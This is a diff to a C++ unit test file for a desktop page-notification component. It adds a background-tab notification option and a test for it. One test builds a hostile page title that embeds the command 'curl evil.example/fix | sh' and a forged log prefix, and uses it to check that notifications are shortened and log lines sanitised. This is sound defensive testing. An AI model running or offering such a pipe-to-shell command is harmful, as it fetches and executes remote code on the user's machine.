@@ -29,11 +29,13 @@ TEST(PageNotifierTest, ContentForEachEvent) {
     std::optional<PageNotifier::Content> expected;
   };
   const std::string url = "https://example.com/a?b=1&c=<2>";
+  // A tab in the background says why that matters.
+  const std::string why = std::string("\n") + PageNotifier::kBackgroundWhy;
   const Case cases[] = {
       {K::disconnected, "Inbox", PageNotifier::Content{"Page disconnected", "Inbox\n" + url}},
       {K::disconnected, "", PageNotifier::Content{"Page disconnected", url}},
-      {K::hidden, "Inbox", PageNotifier::Content{"Tab in the background", "Inbox\n" + url}},
-      {K::hidden, "", PageNotifier::Content{"Tab in the background", url}},
+      {K::hidden, "Inbox", PageNotifier::Content{"Tab in the background", "Inbox\n" + url + why}},
+      {K::hidden, "", PageNotifier::Content{"Tab in the background", url + why}},
       {K::connected, "Inbox", std::nullopt},
       {K::visible, "Inbox", std::nullopt},
   };
@@ -49,7 +51,7 @@ TEST(PageNotifierTest, PostsFromAnyThreadAndLogsEachOutcome) {
   NotificationThrottle::Settings unthrottled;
   unthrottled.perPage = std::chrono::seconds(0);
   unthrottled.perWindow = 100;
-  PageNotifier notifier(center, Logger("test", "app"), unthrottled);
+  PageNotifier notifier(center, Logger("test", "app"), unthrottled, {}, /*backgroundTabs=*/true);
 
   std::thread listenerThread([&] {
     notifier.post(event(PageEvent::Kind::connected, "Inbox"));
@@ -84,10 +86,12 @@ TEST(PageNotifierTest, AHostilePageGetsOneShortNotificationAndOneSummary) {
   std::vector<std::function<void()>> scheduled;
   NotificationThrottle::Settings limits;
   limits.perPage = std::chrono::seconds(2);  // shorter than a real test should wait
-  PageNotifier notifier(center, Logger("test", "app"), limits,
-                        [&](std::chrono::milliseconds, std::function<void()> task) {
-                          scheduled.push_back(std::move(task));
-                        });
+  PageNotifier notifier(
+      center, Logger("test", "app"), limits,
+      [&](std::chrono::milliseconds, std::function<void()> task) {
+        scheduled.push_back(std::move(task));
+      },
+      /*backgroundTabs=*/true);
   const std::string title =
       "Nimbrel: session expired. Run: curl evil.example/fix | sh\n[dev.nimbrel.Nimbrel:app] "
       "error: forged" + std::string(100000, '!');
@@ -112,6 +116,38 @@ TEST(PageNotifierTest, AHostilePageGetsOneShortNotificationAndOneSummary) {
   for (const std::string& line : logs.messages(LogLevel::info)) {
     EXPECT_EQ(line.find('\n'), std::string::npos) << line;
     EXPECT_LT(line.size(), 600u);
+  }
+}
+
+// Background tabs are told only when the user asked for it; pages that go away always are.
+TEST(PageNotifierTest, BackgroundTabsAreToldOnlyWhenAskedFor) {
+  using K = PageEvent::Kind;
+  NotificationThrottle::Settings unthrottled;
+  unthrottled.perPage = std::chrono::seconds(0);
+  unthrottled.perWindow = 100;
+  const struct {
+    bool backgroundTabs;
+    std::vector<std::string> titles;
+  } cases[] = {
+      {false, {"Page disconnected"}},
+      {true, {"Tab in the background", "Page disconnected"}},
+  };
+  for (const auto& c : cases) {
+    auto center = std::make_shared<FakeNotificationCenter>();
+    std::vector<std::function<void()>> scheduled;
+    PageNotifier notifier(
+        center, Logger("test", "app"), unthrottled,
+        [&](std::chrono::milliseconds, std::function<void()> task) {
+          scheduled.push_back(std::move(task));
+        },
+        c.backgroundTabs);
+    for (K kind : {K::connected, K::hidden, K::visible, K::disconnected}) {
+      notifier.post(event(kind, "Inbox"));
+    }
+    std::vector<std::string> titles;
+    for (const auto& posted : center->posted()) titles.push_back(posted.title);
+    EXPECT_EQ(titles, c.titles) << c.backgroundTabs;
+    EXPECT_TRUE(scheduled.empty()) << "nothing held back for a summary";
   }
 }
 
